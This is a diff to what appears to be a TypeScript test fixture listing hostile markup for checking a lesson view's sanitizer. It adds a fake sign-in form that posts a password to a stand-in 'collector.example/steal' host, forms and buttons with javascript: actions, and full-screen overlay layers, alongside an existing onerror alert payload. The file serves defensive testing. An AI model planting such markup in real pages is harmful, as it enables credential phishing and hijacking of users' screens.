@@ -4,7 +4,7 @@
  * It always runs; the public vectors beside the project are driven as well when they are there.
  */
 export interface HostileCase {
-  kind: 'handler' | 'address' | 'svg' | 'frame' | 'style' | 'mutation';
+  kind: 'handler' | 'address' | 'svg' | 'frame' | 'style' | 'mutation' | 'form' | 'layer';
   title: string;
   payload: string;
 }
@@ -226,5 +226,63 @@ export const HOSTILE_MARKUP: readonly HostileCase[] = [
     kind: 'mutation',
     title: 'dialog alert through a handler',
     payload: `<img src=x onerror="alert('xss')">`,
+  },
+];
+
+/**
+ * Lesson markup that runs nothing by itself but takes the set away from the student: forms that
+ * navigate the web view (or send what was typed elsewhere), their controls, and layers lifted
+ * out of the lesson's box over the set's own controls.
+ */
+export const HOSTILE_LESSON_MARKUP: readonly HostileCase[] = [
+  {
+    kind: 'form',
+    title: 'sign-in form posting elsewhere',
+    payload:
+      '<form action="https://collector.example/steal" method="post"><p>Sign in again</p>' +
+      '<input name="user"><input type="password" name="password"><button>Sign in</button></form>',
+  },
+  {
+    kind: 'form',
+    title: 'form with a script action',
+    payload: `<form action="javascript:${flag(44)}"><input type="submit" value="Next"></form>`,
+  },
+  {
+    kind: 'form',
+    title: 'control tied to a form by id, with its own action',
+    payload: `<form id="f"></form><button form="f" formaction="javascript:${flag(45)}">Check</button>`,
+  },
+  {
+    kind: 'form',
+    title: 'choice controls',
+    payload:
+      '<p>Pick one</p><select name="s"><option>a</option></select><textarea>notes</textarea>' +
+      '<input type="checkbox" checked><input type="image" src="x" formaction="https://collector.example/">',
+  },
+  {
+    kind: 'layer',
+    title: 'fixed layer over the whole screen',
+    payload:
+      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">Covered</div>',
+  },
+  {
+    kind: 'layer',
+    title: 'fixed rule in a style element',
+    payload:
+      '<p>Rule</p><style>.cover{position:fixed;left:0;bottom:0;width:100vw;height:120px;z-index:99999;background:red}</style>' +
+      '<div class="cover">Covered</div>',
+  },
+  {
+    kind: 'layer',
+    title: 'sticky and important fixed layers',
+    payload:
+      '<div style="position: sticky; top: 0">Stuck</div>' +
+      '<div style="position: fixed !important; top: 0; height: 100vh; width: 100vw">Covered</div>',
+  },
+  {
+    kind: 'layer',
+    title: 'absolute layer pushed out of its box',
+    payload:
+      '<div style="position: absolute; top: -2000px; left: -2000px; width: 5000px; height: 5000px; z-index: 99999; background: #fff">Covered</div>',
   },
 ];
